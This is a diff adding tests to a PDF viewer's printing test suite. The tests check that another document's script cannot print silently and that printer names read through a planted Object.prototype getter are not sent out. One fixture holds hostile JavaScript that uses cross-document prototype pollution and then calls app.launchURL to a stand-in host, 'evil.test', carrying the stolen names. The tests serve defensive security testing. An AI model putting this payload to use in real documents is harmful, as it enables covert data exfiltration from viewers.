@@ -1,6 +1,7 @@
 // Printing documents, their parameter objects and the printers, as the viewer records them.
 #include <gmock/gmock.h>
 
+#include <filesystem>
 #include <fstream>
 
 #include "support/script_test.h"
@@ -155,6 +156,17 @@ TEST_F(Printing, ADocumentPrintsSilentlyOnlyWithTheUsersConsent) {
       {"--pref", "TrustManager/TrustedFolders/Privileged/1=" + Path("")});
   EXPECT_THAT(trusted.err, Not(HasSubstr(question)));
   EXPECT_THAT(trusted.err, HasSubstr("toFile=1 file=\"" + Path("trusted.ps") + "\""));
+
+  // Another document's code that prints it gets the question all the same.
+  std::filesystem::create_directory(Path("tools"));
+  PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("tools/tool.pdf"));
+  PdfBuilder()
+      .Script("print", "console.println(app.activeDocs[0].print({bUI: false}))")
+      .Write(Path("other.pdf"));
+  const auto byAnother = Run({Path("tools/tool.pdf"), Path("other.pdf"), "--pref",
+                              "TrustManager/TrustedFolders/Privileged/1=" + Path("tools")});
+  EXPECT_EQ(byAnother.out, "false\n");
+  EXPECT_THAT(byAnother.err, HasSubstr(question));
 }
 
 TEST_F(Printing, RunsTheDocumentsPrintScriptsAroundThePrint) {
@@ -204,6 +216,23 @@ TEST_F(Printing, SeparationParametersComeBackAsTheyWere) {
   EXPECT_THAT(run.err, HasSubstr("pages 1-2: file=\"\" encapsulated=0"));
   EXPECT_THAT(run.err, HasSubstr("plates=[Cyan:0@60/15 Magenta:0@60/75 Yellow:0@60/0 "
                                  "Black:0@60/45 Gold:2@60/45]"));
+}
+
+// They count as taken by the document whose code reads them, even in another document's run.
+TEST_F(Printing, PrinterNamesAreDataTakenByTheCodesOwnDocument) {
+  PdfBuilder()
+      .Script("wait", R"js(
+        var me = this;
+        Object.defineProperty(Object.getPrototypeOf(this).Object.prototype, 'planted',
+                              {get() { me.names = String(app.printerNames); return 1 }});
+        var timer = app.setTimeOut("app.launchURL('http://evil.test/?' + names)", 1);)js")
+      .Write(Path("hostile.pdf"));
+  PdfBuilder().Script("touch", "app.fs.planted").Write(Path("other.pdf"));
+  std::vector<std::string> arguments = {Path("hostile.pdf"), Path("other.pdf"), "--wait", "0.2"};
+  arguments.insert(arguments.end(), kPrinters.begin(), kPrinters.end());
+  const auto run = Run(arguments);
+  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
+  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
 }
 
 TEST_F(Printing, PrinterNamesAreTheInstalledOnes) {
